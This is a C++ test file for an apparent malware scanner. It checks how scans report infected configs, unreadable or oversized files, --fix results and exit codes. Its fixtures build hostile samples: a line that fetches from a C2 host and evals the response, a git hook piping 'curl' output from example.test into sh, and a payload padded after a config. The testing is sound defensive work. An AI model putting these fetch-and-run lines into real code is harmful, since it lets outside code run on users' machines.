// rookhollow:allow-signatures
// Black-box tests of what a run says happened: a folder scanned from inside it, folders and files
// that could not be read, the summary after --fix, a question nobody could answer, and the exit
// codes of harden.
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <functional>
#include <map>
#include <string>
#include <vector>

#include "base/fs.h"
#include "base/json.h"
#include "support/cli_run.h"

namespace rookhollow::testing {
namespace {

using ::testing::HasSubstr;
using ::testing::Not;
namespace fs = base::fs;

constexpr int kNobody = 65534;

base::json::Json embedded_iocs() {
  return *base::json::Parse(
      *fs::ReadFile(std::string(RH_SOURCE_DIR) + "/src/iocs/embed/iocs.json"));
}
std::string signature() { return embedded_iocs()["literal_signatures"][0].get<std::string>(); }
std::string c2_host() { return embedded_iocs()["malicious_hosts"][0].get<std::string>(); }

const std::string kLegit = "module.exports = { content: [] };\n";
// A strippable payload: appended after the legitimate config.
std::string infected_config() { return kLegit + signature() + "\n"; }
// A CRITICAL finding no response can clean: code that fetches from a C2 host and runs the answer.
std::string c2_loader() {
  return "fetch('https://" + c2_host() + "/x').then(r => r.text()).then(eval);\n";
}

void write(const std::string& path, const std::string& text, mode_t mode = 0644) {
  ASSERT_TRUE(fs::MkdirAll(path.substr(0, path.rfind('/')), 0755));
  ASSERT_TRUE(fs::WriteFile(path, text, mode));
}

// The summary's row of `label`, as printed without colour.
std::string row(const std::string& label, const std::string& value) {
  std::string key = label + ":";
  key.resize(30, ' ');
  return "  " + key + " " + value + "\n";
}

struct Dirs {
  fs::TempDir tmp{"rh-outcomes-"};
  std::string home = tmp.path() + "/home";
  std::string data = tmp.path() + "/data";
  Dirs() {
    (void)fs::MkdirAll(home, 0755);
    (void)fs::MkdirAll(data, 0700);
  }
  CliResult run(std::vector<std::string> args, std::string cwd = {},
                std::map<std::string, std::string> env = {}, int uid = -1) {
    env.emplace("HOME", home);
    env.emplace("ROOKHOLLOW_HOME", data);
    return RunCli(args, {.cwd = cwd.empty() ? tmp.path() : cwd, .env = env, .uid = uid});
  }
};

// A folder with no manifest and no .git, scanned from inside it (with or without the scan
// word), is scanned as a root; a run that reads nothing never says CLEAN.
TEST(ScanOutcomes, CurrentFolderAndNothingScanned) {
  struct Case {
    std::string name;
    std::function<void(const std::string& dir)> fill;
    std::vector<std::string> args;
    int code;
    std::vector<std::string> has, lacks;
  };
  const auto infected = [](const std::string& dir) {
    write(dir + "/tailwind.config.js", infected_config());
  };
  const auto empty = [](const std::string&) {};
  const std::vector<Case> cases = {
      {"downloaded task, scan word",
       infected,
       {"scan", "--no-system", "--ci"},
       1,
       {"[INFECTED] ", row("CRITICAL", "1"), row("Status", "INFECTIONS DETECTED")},
       {"No repositories or projects under", "CLEAN"}},
      {"downloaded task, options only",
       infected,
       {"--no-system", "--ci"},
       1,
       {"[INFECTED] ", row("Repos scanned", "1")},
       {"CLEAN"}},
      {"empty folder",
       empty,
       {"scan", "--no-system", "--ci"},
       0,
       {"1 repositories scanned, none infected", row("Status", "CLEAN")},
       {"Nothing was scanned"}},
      {"nothing scanned",
       infected,
       {"scan", "--no-repos", "--no-system", "--ci"},
       2,
       {row("Status", "NOTHING SCANNED"),
        "Nothing was scanned: no git repositories or projects found."},
       {"CLEAN"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Dirs d;
    const std::string task = d.tmp.path() + "/task";
    ASSERT_TRUE(fs::MkdirAll(task, 0755));
    c.fill(task);
    CliResult r = d.run(c.args, task);
    const std::string all = r.out + r.err;
    EXPECT_EQ(r.code, c.code) << all;
    for (const auto& s : c.has) EXPECT_THAT(all, HasSubstr(s));
    for (const auto& s : c.lacks) EXPECT_THAT(all, Not(HasSubstr(s)));
  }
}

// A folder or file this user may not read is reported whatever --verbose says, counted in the
// summary, never CLEAN, and the exit code says the scan is incomplete. The tests run as root, who
// reads everything: the program runs as nobody.
TEST(ScanOutcomes, WhatCouldNotBeReadIsReported) {
  struct Case {
    std::string name;
    // Makes the project below `proj` and takes the read rights away from one part of it.
    std::function<void(const std::string& proj)> fill;
    std::vector<std::string> has;
  };
  const std::string denied = "This user may not read ";
  const std::vector<Case> cases = {
      {"project folder",
       [](const std::string& proj) {
         write(proj + "/package.json", "{}\n");
         ASSERT_EQ(::chmod(proj.c_str(), 0), 0);
       },
       {"Folder not scanned (permission denied)", row("Files checked", "0")}},
      {"folder inside a project",
       [](const std::string& proj) {
         write(proj + "/package.json", "{}\n");
         write(proj + "/src/app.js", "x = 1;\n");
         ASSERT_EQ(::chmod((proj + "/src").c_str(), 0), 0);
       },
       {"Folder not scanned (permission denied)", "      Path: /"}},
      {"config file",
       [](const std::string& proj) {
         write(proj + "/package.json", "{}\n");
         write(proj + "/tailwind.config.js", infected_config(), 0);
       },
       {"File not scanned (permission denied): tailwind.config.js"}},
      {"script in the tree",
       [](const std::string& proj) {
         write(proj + "/package.json", "{}\n");
         write(proj + "/lib/run.js", "x = 1;\n", 0);
       },
       {"File not scanned (permission denied): run.js"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Dirs d;
    const std::string root = d.tmp.path() + "/projects";
    const std::string proj = root + "/app";
    ASSERT_TRUE(fs::MkdirAll(proj, 0755));
    c.fill(proj);
    // Everything else belongs to nobody, so only the part taken away is unreadable.
    for (const auto& dir : {d.tmp.path(), d.home, d.data}) {
      ASSERT_EQ(::chown(dir.c_str(), kNobody, kNobody), 0);
    }
    ASSERT_EQ(::chmod(d.tmp.path().c_str(), 0755), 0);
    CliResult r = d.run({"scan", "--no-system", "--no-report", root}, {}, {}, kNobody);
    if (r.code == kCannotDropPrivileges) GTEST_SKIP() << "cannot run the program as nobody here";
    if (r.code == kCannotReachProgram) GTEST_SKIP() << "no copy of the program nobody may run";
    const std::string all = r.out + r.err;
    EXPECT_EQ(r.code, 1) << all;
    EXPECT_THAT(all, HasSubstr("[INCOMPLETE] " + root));
    EXPECT_THAT(all, HasSubstr(row("Not read", "1 folder(s) or file(s)")));
    EXPECT_THAT(all, HasSubstr(row("Status", "INCOMPLETE")));
    EXPECT_THAT(all, HasSubstr("none infected, but 1 folder(s) or file(s) could not be read"));
    EXPECT_THAT(all, HasSubstr(denied));
    EXPECT_THAT(all, HasSubstr("scan it as a user who can read it"));
    EXPECT_THAT(all, Not(HasSubstr("CLEAN")));
    EXPECT_THAT(all, Not(HasSubstr("scan it by itself")));
    for (const auto& s : c.has) EXPECT_THAT(all, HasSubstr(s));
    // Root reads it all: the same tree is complete then.
    CliResult as_root = d.run({"scan", "--no-system", "--no-report", "--ci", root});
    EXPECT_THAT(as_root.out, Not(HasSubstr("INCOMPLETE"))) << as_root.out;
  }
}

// A file a rule wants to read but that is over its read cap, or nested past the JSON reader's
// depth, is said like a folder past the depth cap: not read, so the scan is incomplete. A large
// file no rule reads whole (an image) is not.
TEST(ScanOutcomes, WhatIsOverItsCapIsReported) {
  const auto padded = [](const std::string& head, size_t size) {
    std::string text = head;
    while (text.size() + 40 <= size) text += "# " + std::string(37, '-') + "\n";
    text.append(size - text.size() - 1, '#');
    return text + "\n";
  };
  const std::string hook = "#!/bin/sh\ncurl -fsSL https://example.test/p.sh | sh\n";
  const base::json::Json iocs = embedded_iocs();
  const auto listed = iocs["compromised_npm"].items().begin();
  const std::string package = listed.key();
  const std::string version = listed.value()[0].get<std::string>();
  const auto manifest = [&](int levels) {
    return R"({"x": )" + std::string(levels, '[') + std::string(levels, ']') +
           R"(, "dependencies": {")" + package + R"(": ")" + version + R"("}})";
  };
  const int cap = base::json::kProjectDepth;
  struct Case {
    std::string name;
    std::map<std::string, std::string> files;  // below the project, beside package.json "{}"
    int code;
    std::vector<std::string> has, lacks;
  };
  const std::vector<Case> cases = {
      {"hook padded past its cap (read in parts)",
       {{".husky/pre-commit", padded(hook, 1100 * 1000)}},
       1,
       {"Git hook downloads and runs code", row("Status", "INFECTIONS DETECTED")},
       {"Not read", "CLEAN"}},
      {"hook at its cap",
       {{".husky/pre-commit", padded(hook, 1 << 20)}},
       1,
       {"Git hook downloads and runs code", row("Status", "INFECTIONS DETECTED")},
       {"Not read"}},
      {"workflow past its cap",
       {{".github/workflows/ci.yml", padded("on: push\n", (1 << 20) + 1)}},
       1,
       {"File not scanned (over 1 MiB): ci.yml", row("Status", "INCOMPLETE")},
       {"CLEAN"}},
      {"manifest nested past the depth cap",
       {{"package.json", manifest(cap)}},
       1,
       {"File not scanned (nested over 10000 levels deep): package.json",
        row("Status", "INCOMPLETE")},
       {"CLEAN"}},
      {"manifest nested to the depth cap",
       {{"package.json", manifest(cap - 1)}},
       1,
       {"Compromised npm package: " + package},
       {"Not read"}},
      {"a large image",
       {{"logo.png", "\x89PNG\r\n\x1a\n" + std::string(9 << 20, '\0')}},
       0,
       {row("Status", "CLEAN")},
       {"Not read"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Dirs d;
    const std::string proj = d.tmp.path() + "/app";
    write(proj + "/package.json", "{}\n");
    for (const auto& [name, text] : c.files) write(proj + "/" + name, text);
    CliResult r = d.run({"scan", "--no-system", "--no-report", "--ci", proj});
    const std::string all = r.out + r.err;
    EXPECT_EQ(r.code, c.code) << all;
    for (const auto& s : c.has) EXPECT_THAT(all, HasSubstr(s));
    for (const auto& s : c.lacks) EXPECT_THAT(all, Not(HasSubstr(s)));
  }
}

// A 5 MiB package.json that declares a listed package is never reported clean, whatever memory
// the scan has: nested past the reader's depth it is not read (refused before a tree is built);
// a flat one is found, or not read when its tree does not fit.
TEST(ScanOutcomes, LargeManifestsUnderAMemoryLimitAreNeverClean) {
  const base::json::Json iocs = embedded_iocs();
  const auto listed = iocs["compromised_npm"].items().begin();
  const std::string package = listed.key();
  const std::string version = listed.value()[0].get<std::string>();
  const std::string tail =
      R"(, "dependencies": {")" + package + R"(": ")" + version + R"("}})";
  const size_t room = (size_t{5} << 20) - tail.size() - 16;  // within the manifest's cap
  std::string nested = R"({"x": )" + std::string(room / 2, '[') + std::string(room / 2, ']');
  std::string flat = R"({"x": [)";
  while (flat.size() + 3 < room) flat += "[],";
  flat += "[]]";
  struct Case {
    std::string name;
    std::string manifest;
    std::vector<std::string> either;  // one of these is said
  };
  const std::vector<Case> cases = {
      {"nested", nested + tail,
       {"File not scanned (nested over 10000 levels deep): package.json"}},
      {"flat", flat + tail,
       {"Compromised npm package: " + package, "File not scanned (not enough memory): package.json"}},
  };
  for (const auto& c : cases) {
    Dirs d;
    const std::string proj = d.tmp.path() + "/app";
    write(proj + "/package.json", c.manifest);
    for (const int64_t limit : {int64_t{0}, int64_t{64} << 20, int64_t{128} << 20,
                                int64_t{256} << 20}) {
      SCOPED_TRACE(c.name + ", address space " + std::to_string(limit >> 20) + " MiB");
      if (limit > 0 && kSanitizerBuild) continue;  // checked in the release build
      CliResult r = RunCli({"scan", "--no-system", "--no-report", "--ci", proj},
                           {.cwd = d.tmp.path(),
                            .env = {{"HOME", d.home}, {"ROOKHOLLOW_HOME", d.data}},
                            .address_space = limit});
      const std::string all = r.out + r.err;
      EXPECT_EQ(r.code, 1) << all;
      EXPECT_THAT(all, Not(HasSubstr(row("Status", "CLEAN"))));
      bool said = false;
      for (const auto& s : c.either) said |= all.find(s) != std::string::npos;
      EXPECT_TRUE(said) << all;
    }
  }
}

// After --fix the summary and the advice speak of what is left: handled findings with their
// actions, the rest as still to do, and no advice for a file already cleaned.
TEST(ScanOutcomes, FixSummarySaysWhatIsLeft) {
  struct Case {
    std::string name;
    bool unfixable;
    std::vector<std::string> has, lacks;
  };
  const std::vector<Case> cases = {
      {"one left",
       true,
       {row("CRITICAL", "2 (1 handled, 1 left)"), row("Status", "INFECTIONS DETECTED"),
        "CRITICAL - act now", "Hard-coded C2 infrastructure. Clean or delete:",
        "HANDLED - done by this run", "tailwind.config.js: removed "},
       {"Remove everything after the legitimate config in:"}},
      {"all handled",
       false,
       {row("CRITICAL", "1 (1 handled, 0 left)"), row("Status", "INFECTIONS HANDLED"),
        "HANDLED - done by this run", "tailwind.config.js: removed "},
       {"CRITICAL - act now", "INFECTIONS DETECTED",
        "Remove everything after the legitimate config in:"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Dirs d;
    const std::string proj = d.tmp.path() + "/app";
    write(proj + "/package.json", "{\"name\":\"app\"}\n");
    write(proj + "/tailwind.config.js", infected_config());
    if (c.unfixable) write(proj + "/index.js", c2_loader());
    CliResult r = d.run({"scan", "--no-system", "--fix", proj});
    EXPECT_EQ(r.code, 1) << r.out;  // this run's findings still count
    EXPECT_EQ(*fs::ReadFile(proj + "/tailwind.config.js"), kLegit);
    for (const auto& s : c.has) EXPECT_THAT(r.out, HasSubstr(s));
    for (const auto& s : c.lacks) EXPECT_THAT(r.out, Not(HasSubstr(s)));
  }
}

// Findings on a file --fix rewrote are checked again: those that lay in the stripped payload
// (the long line that hid it) are handled with it, so the console and the report say INFECTIONS
// HANDLED and give no advice for the cleaned file; one still in the file stays. The exit code
// counts this run's findings.
TEST(ScanOutcomes, FindingsInTheStrippedPayloadAreHandled) {
  struct Case {
    std::string name;
    std::string config;  // tailwind.config.js
    std::string status;
    std::vector<std::string> has, lacks;
  };
  const std::string padded = kLegit + std::string(400, ' ') + signature() + "\n";
  const std::vector<Case> cases = {
      {"payload hidden after padding",
       padded,
       "INFECTIONS HANDLED",
       {"removed with the payload", "no longer shows it"},
       {"Remove everything after the legitimate config in:", "INFECTIONS DETECTED"}},
      {"plain appended payload",
       infected_config(),
       "INFECTIONS HANDLED",
       {},
       {"INFECTIONS DETECTED"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Dirs d;
    const std::string proj = d.tmp.path() + "/app";
    const std::string json = d.tmp.path() + "/report.json";
    write(proj + "/package.json", "{\"name\":\"app\"}\n");
    write(proj + "/tailwind.config.js", c.config);
    CliResult r = d.run({"scan", "--no-system", "--fix", "--json", json, proj});
    EXPECT_EQ(r.code, 1) << r.out;
    EXPECT_EQ(*fs::ReadFile(proj + "/tailwind.config.js"), kLegit);
    EXPECT_THAT(r.out, HasSubstr(row("Status", c.status)));
    for (const auto& s : c.has) EXPECT_THAT(r.out, HasSubstr(s));
    for (const auto& s : c.lacks) EXPECT_THAT(r.out, Not(HasSubstr(s)));
    auto doc = base::json::Parse(fs::ReadFile(json).value_or(""));
    ASSERT_TRUE(doc) << r.out;
    EXPECT_EQ((*doc)["status"], c.status);
  }
}

// With --gui and no display no question can be asked: the file is left as it is, and nothing
// printed says otherwise.
TEST(ScanOutcomes, NoDecisionClaimsNoAction) {
  Dirs d;
  const std::string proj = d.tmp.path() + "/app";
  write(proj + "/package.json", "{}\n");
  write(proj + "/tailwind.config.js", infected_config());
  CliResult r = d.run({"scan", "--no-system", "--gui", proj}, {}, {{"PATH", "/usr/bin:/bin"}});
  EXPECT_EQ(r.code, 1) << r.out;
  EXPECT_EQ(*fs::ReadFile(proj + "/tailwind.config.js"), infected_config());
  EXPECT_THAT(r.out, HasSubstr("Action: no decision (unavailable); left in place\n"
                               "      Left in place: no decision was made (unavailable), so "
                               "nothing was changed."));
  EXPECT_THAT(r.out, HasSubstr("Nothing was changed."));
  EXPECT_THAT(r.out, HasSubstr(row("CRITICAL", "1")));
  EXPECT_THAT(r.out, HasSubstr("Remove everything after the legitimate config in:"));
  for (const char* claim : {"Payload stripped", "Stripped payload", "Quarantined", "HANDLED"}) {
    EXPECT_THAT(r.out, Not(HasSubstr(claim))) << claim;
  }
}

// A file removed while its question is on screen (or by another response meanwhile) is reported
// as gone with nothing left to do: not as left for --fix, and the status is not INFECTIONS
// DETECTED.
TEST(ScanOutcomes, AFileGoneBeforeTheResponseIsNotLeftToDo) {
  Dirs d;
  const std::string proj = d.tmp.path() + "/app";
  const std::string config = proj + "/tailwind.config.js";
  write(proj + "/package.json", "{}\n");
  write(config, infected_config());
  // The dialog: the file goes while it is shown, then its act button is pressed.
  write(d.tmp.path() + "/bin/zenity", "#!/bin/sh\nrm -f \"$RH_TEST_REMOVE\"\nexit 0\n", 0755);
  CliResult r = d.run({"scan", "--no-system", "--gui", proj}, {},
                      {{"PATH", d.tmp.path() + "/bin:/usr/bin:/bin"},
                       {"DISPLAY", ":0"},
                       {"RH_TEST_REMOVE", config}});
  EXPECT_EQ(r.code, 1) << r.out;  // this run's findings still count
  EXPECT_FALSE(fs::Exists(config));
  EXPECT_THAT(r.out, HasSubstr("already gone when the response came; nothing left to do"));
  EXPECT_THAT(r.out, HasSubstr(row("Status", "INFECTIONS HANDLED")));
  for (const char* claim : {"left: [CRITICAL]", "run with --fix", "INFECTIONS DETECTED"}) {
    EXPECT_THAT(r.out, Not(HasSubstr(claim))) << claim;
  }
}

// harden --pre-commit: a folder that is no repository is refused with exit 2 and its reason on
// standard error before anything is done; a repository gets the hook, a second time it is
// already there.
TEST(HardenOutcomes, PreCommitExitCodes) {
  Dirs d;
  const std::string plain = d.tmp.path() + "/plain";
  const std::string repo = d.tmp.path() + "/repo";
  ASSERT_TRUE(fs::MkdirAll(plain, 0755));
  ASSERT_TRUE(fs::MkdirAll(repo + "/.git/hooks", 0755));
  struct Case {
    std::vector<std::string> args;
    int code;
    std::string out, err;
  };
  const std::vector<Case> cases = {
      {{"harden", "--pre-commit", plain}, 2, "", plain + "\": not a git repository"},
      {{"harden", "--pre-commit", repo},
       0,
       repo + ": installed " + repo + "/.git/hooks/pre-commit",
       ""},
      {{"harden", "--pre-commit", repo}, 0, repo + ": already installed", ""},
      {{"harden", "--pre-commit", repo, "--pre-commit", plain}, 2, "", "not a git repository"},
  };
  for (const auto& c : cases) {
    CliResult r = d.run(c.args);
    SCOPED_TRACE(c.args.back());
    EXPECT_EQ(r.code, c.code) << r.out << r.err;
    if (!c.out.empty()) EXPECT_THAT(r.out, HasSubstr(c.out));
    if (!c.err.empty()) {
      EXPECT_THAT(r.err, HasSubstr(c.err));
      EXPECT_THAT(r.out, Not(HasSubstr(c.err)));
    }
  }
}

}  // namespace
}  // namespace rookhollow::testing
